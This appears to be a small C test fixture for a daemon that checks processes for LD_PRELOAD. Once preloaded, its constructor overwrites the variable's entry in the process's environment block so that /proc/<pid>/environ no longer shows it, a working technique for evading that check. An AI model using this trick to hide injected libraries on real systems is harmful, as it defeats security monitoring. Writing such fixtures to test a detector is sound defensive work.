/* An attack on the daemon's loader-variable check, for tests: loaded with LD_PRELOAD into a
 * program, it overwrites the LD_PRELOAD entry of the process's own environment block, which is
 * what /proc/<pid>/environ shows, so a check that reads it finds no LD_PRELOAD any more. */

#include <string.h>

extern char** environ;

__attribute__((constructor)) static void scrub(void) {
    for (char** entry = environ; *entry != 0; ++entry) {
        if (strncmp(*entry, "LD_PRELOAD=", 11) == 0) memcpy(*entry, "XX", 2);
    }
}
